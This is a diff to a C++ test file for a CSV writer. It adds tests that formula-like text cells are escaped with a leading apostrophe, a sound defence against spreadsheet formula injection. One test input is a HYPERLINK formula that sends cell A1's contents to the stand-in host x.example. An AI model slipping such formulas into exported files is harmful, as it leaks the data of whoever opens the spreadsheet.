@@ -46,13 +46,38 @@ TEST(CsvRecordsTest, ReadsFieldsQuotesAndLineBreaks) {
 }
 
 TEST(CsvRecordsTest, AWrittenFieldReadsBackAsItWas) {
-  for (const char* text : {"plain", "a,b", "say \"hi\"", "line\nbreak", "样品 1", ""}) {
+  for (const char* text : {"plain", "a,b", "say \"hi\"", "line\nbreak", "样品 1", "", "=1+2", "-5",
+                           "'=quoted already", "\tlead"}) {
     const QString field = QString::fromUtf8(text);
     const std::vector<CsvRecord> records = ReadCsvRecords(CsvField(field) + QStringLiteral(",x"));
     ASSERT_EQ(records.size(), 1u) << text;
     EXPECT_EQ(records[0].Fields, (QStringList{field, QStringLiteral("x")})) << text;
   }
   EXPECT_EQ(CsvField(QStringLiteral("plain")), u"plain");
+}
+
+// A text cell that a spreadsheet would run as a formula gets an apostrophe in front.
+TEST(CsvRecordsTest, ATextCellNeverStartsAFormula) {
+  const struct {
+    const char* text;
+    const char* field;
+  } cases[] = {
+      {"=HYPERLINK(\"http://x.example/?\"&A1,\"click\")",
+       "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"click\"\")\""},
+      {"+SUM(1;2)", "'+SUM(1;2)"},
+      {"-2+3", "'-2+3"},
+      {"@A1", "'@A1"},
+      {"\tx", "'\tx"},
+      {"\rx", "\"'\rx\""},
+      {"a=b", "a=b"},
+      {"'plain", "'plain"},
+  };
+  for (const auto& c : cases) {
+    EXPECT_EQ(CsvField(QString::fromUtf8(c.text)).toStdString(), c.field) << c.text;
+  }
+  EXPECT_EQ(SpreadsheetText(QStringLiteral("=1+2")), u"'=1+2");
+  EXPECT_EQ(FromSpreadsheetText(QStringLiteral("'=1+2")), u"=1+2");
+  EXPECT_EQ(FromSpreadsheetText(QStringLiteral("'plain")), u"'plain");
 }
 
 }  // namespace
